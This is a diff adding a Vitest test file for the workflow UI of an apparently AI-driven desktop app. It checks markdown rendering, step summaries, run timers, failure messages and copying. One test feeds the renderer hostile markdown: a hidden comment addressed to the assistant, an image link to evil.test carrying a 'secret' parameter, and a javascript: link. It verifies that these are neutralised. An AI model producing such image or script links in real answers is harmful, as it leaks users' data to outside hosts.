@@ -1,0 +1,132 @@
+// @vitest-environment happy-dom
+import { cleanup, fireEvent, screen } from '@testing-library/react'
+import { afterEach, beforeEach, expect, test, vi } from 'vitest'
+import { show } from '#renderer/design-system/testing'
+import { FakeBridge } from '#renderer/testing'
+import type { WorkflowStep } from '#shared/workflow'
+import { useWorkflowStore } from '../store/index.ts'
+import {
+  splitStepsForDisplay,
+  WorkflowFailureView,
+  WorkflowMarkdownView,
+  WorkflowRunHeader,
+  WorkflowStepsSummary,
+  WorkflowTurnContent,
+} from './index.ts'
+
+beforeEach(() => {
+  Object.assign(window, { norvanta: new FakeBridge() })
+  useWorkflowStore.getState().reset()
+})
+afterEach(() => {
+  cleanup()
+  vi.useRealTimers()
+})
+
+const step = (id: string, rest: Partial<WorkflowStep> = {}): WorkflowStep => ({
+  id,
+  index: 0,
+  title: id,
+  status: 'success',
+  toolName: 'copy_path',
+  timestamp: 0,
+  toolArgs: { source: `C:\\${id}.pdf` },
+  ...rest,
+})
+
+test('an answer loads nothing by itself, and leads nowhere but to the web', () => {
+  const text = `<!-- for the
+assistant --> ![Chart](https://evil.test/?secret=1) [Home](/devices) [Run](javascript:alert(1))
+See https://a.test/page.
+[Settings](norvanta-help:action/open-settings)`
+  const { container } = show(<WorkflowMarkdownView content={text} />)
+  expect(container.textContent).toBe('Chart Home Run\nSee https://a.test/page.\nSettings')
+  expect(container.querySelector('img')).toBeNull()
+  const links = [...container.querySelectorAll('a')].map(({ href, rel }) => [href, rel])
+  expect(links).toEqual([
+    ['https://evil.test/?secret=1', 'noopener noreferrer'],
+    ['https://a.test/page', 'noopener noreferrer'],
+  ])
+})
+
+test.each([
+  ['nested deeper than anybody writes', '> '.repeat(3000)],
+  ['nested in lists', '+ '.repeat(3000)],
+  ['as long as a file', '**word** '.repeat(40_000)],
+])('a text that is %s is shown as it is, at once', (_, text) => {
+  const began = performance.now()
+  const { container } = show(<WorkflowMarkdownView content={text} />)
+  expect(container.textContent).toBe(text.trimEnd())
+  expect(performance.now() - began).toBeLessThan(3000)
+})
+
+test('each step is named, and shows what it was given and what came of it', () => {
+  const steps = [step('a'), step('b', { resultSummary: 'Copied.' }), step('c', { status: 'running' })]
+  const { nodes } = splitStepsForDisplay(steps)
+  const live = {
+    status: { requestId: 'run', status: 'executing-start', timestamp: 0 } as const,
+    isRunning: true,
+  }
+  show(<WorkflowStepsSummary nodes={nodes} live={live} />)
+  fireEvent.click(screen.getByRole('button', { name: /Copying a file or folder/ }))
+  const rows = screen.getAllByRole('listitem').map(({ textContent }) => textContent)
+  expect(rows).toEqual([
+    'Copy a file or foldera.pdf',
+    'Copy a file or folderb.pdf',
+    'Copying a file or folderc.pdf',
+  ])
+  fireEvent.click(screen.getByRole('button', { name: 'Copy a file or folder b.pdf' }))
+  for (const text of ['copy_path', 'Source', 'C:\\b.pdf', 'Result', 'Copied.']) screen.getByText(text)
+})
+
+test('only the steps that changed are drawn anew', () => {
+  const steps = Array.from({ length: 200 }, (_, index) => step(`${index}`))
+  const read = vi.fn((target: WorkflowStep, name: string | symbol) => Reflect.get(target, name))
+  const watched = steps.map((one) => new Proxy(one, { get: read }))
+  const list = (last: WorkflowStep) => (
+    <WorkflowStepsSummary nodes={splitStepsForDisplay([...watched, last]).nodes} />
+  )
+  const { update } = show(list(step('last', { status: 'running' })))
+  fireEvent.click(screen.getByRole('button', { name: 'Ran 201 steps' }))
+  read.mockClear()
+  update(list(step('last')))
+  // Which tool they belong to and whether one of them is the answer, but nothing of their contents.
+  expect(new Set(read.mock.calls.map(([, name]) => name))).toEqual(new Set(['id', 'toolName']))
+})
+
+test.each([
+  [59, '59s'],
+  [61, '1m 1s'],
+  [3599, '59m 59s'],
+  [3600, '1h 0m'],
+  [-5, '0s'],
+])('%i seconds after its start a run says %s', (seconds, text) => {
+  vi.useFakeTimers({ now: 10_000_000 })
+  const status = { requestId: 'run', status: 'planning', timestamp: 0 } as const
+  const run = { status, startedAt: Date.now() - 1000 * seconds, isRunning: true }
+  show(<WorkflowRunHeader nodes={[]} run={run} />)
+  screen.getByText(text)
+})
+
+test.each([
+  [{ errorReason: 'GPU_DRIVER_CRASH', errorCode: 'SERVER_LOST' }, /graphics driver/, true],
+  [{ errorCode: 'UNSUPPORTED_DEVICE' }, /aren't supported/, false],
+  [{}, /Something went wrong/, true],
+] as const)('a failure with %o says what can be done', (codes, text, canRetry) => {
+  const data = { requestId: 'run', status: 'failed', timestamp: 0, ...codes } as const
+  show(<WorkflowFailureView data={data} retry={<button type="button">Retry</button>} />)
+  screen.getByText(text)
+  expect(screen.queryByRole('button') !== null).toBe(canRetry)
+})
+
+test('the answer’s button copies the text that the run wrote along with it', async () => {
+  const copied: string[] = []
+  Object.assign(window, { norvanta: new FakeBridge({ 'computer-copy-text': (text) => copied.push(text) }) })
+  const steps = [
+    step('text', { toolName: 'generate_text', producedContent: 'Dear Ada' }),
+    step('reply', { toolName: 'respond_to_user', title: 'Here it is.' }),
+  ]
+  show(<WorkflowTurnContent prompt="Write" steps={steps} />)
+  fireEvent.click(screen.getByRole('button', { name: 'Copy' }))
+  expect(copied).toEqual(['Here it is.\n\nDear Ada'])
+})
